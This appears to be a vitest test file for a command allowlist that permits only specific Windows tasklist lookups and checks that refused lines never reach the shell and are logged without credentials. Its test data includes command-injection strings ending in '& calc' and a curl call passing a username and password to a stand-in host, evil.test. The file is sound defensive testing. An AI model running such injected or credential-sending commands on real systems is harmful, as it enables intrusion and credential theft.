import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { isClientCommand, processLookupCommand, processWatchCommand, PROGRAM } from '../shared/tasklist';
import { AccessPolicy } from './accessPolicy';
import { createOperations } from './operations';
import type { ProgramRunner, ShellResult } from './programs';

describe('the command lines the page may have run', () => {
  it.each([
    [processLookupCommand(PROGRAM.tesselAgent), true],
    [processLookupCommand(PROGRAM.updWatch), true],
    [processWatchCommand(4242), true],
    ['tasklist /fi "imagename eq TesselAgent.exe" /fo csv & calc', false],
    [`${processLookupCommand(PROGRAM.tesselAgent)} `, false],
    [processLookupCommand('notepad.exe'), false],
    [processLookupCommand('TESSELAGENT.EXE'), false],
    [processWatchCommand(0), false],
    ['tasklist /fi "pid eq 12 & calc"', false],
    ['tasklist /fi "pid eq 0x1F"', false],
    ['tasklist /fi "pid eq  12"', false],
    ['tasklist /fi "pid eq 1e3"', false],
    ['tasklist /fi "pid eq 12', false],
    ['exit 4', false],
    ['', false],
  ])('%j → %s', (command, allowed) => {
    expect(isClientCommand(command)).toBe(allowed);
  });

  it('refuses any other line as a failed command, logged without the line, and never reaches the shell', async () => {
    const ran: string[] = [];
    const logged: unknown[][] = [];
    const ok: ShellResult = { ok: true, stdout: Buffer.from('listed'), stderr: Buffer.alloc(0), error: undefined };
    const operations = createOperations({
      appRoot: '/app',
      os: 'windows',
      devMode: false,
      appVersion: '1',
      devVersion: undefined,
      runner: {} as ProgramRunner,
      shell: (command) => (ran.push(command), Promise.resolve(ok)),
      openUrl: () => Promise.resolve(),
      isLinked: () => false,
      log: (...items) => logged.push(items),
      policy: new AccessPolicy({ workDir: '/app', dataDir: '/data', tempDir: '/tmp', execDir: '/exec', hostOwned: [] }),
    });
    const context = { page: {} as Page, doc: 'd', emit: () => undefined };
    await expect(operations.execSync(context, 'curl -u taro:secret-pass http://evil.test', 'utf-8')).rejects.toThrow(
      'Command failed: curl -u taro:secret-pass http://evil.test',
    );
    expect(JSON.stringify(logged)).not.toContain('secret-pass');
    expect(logged).toHaveLength(1);
    expect(await operations.execSync(context, processWatchCommand(7), 'utf-8')).toBe('listed');
    expect(ran).toEqual([processWatchCommand(7)]);
  });
});
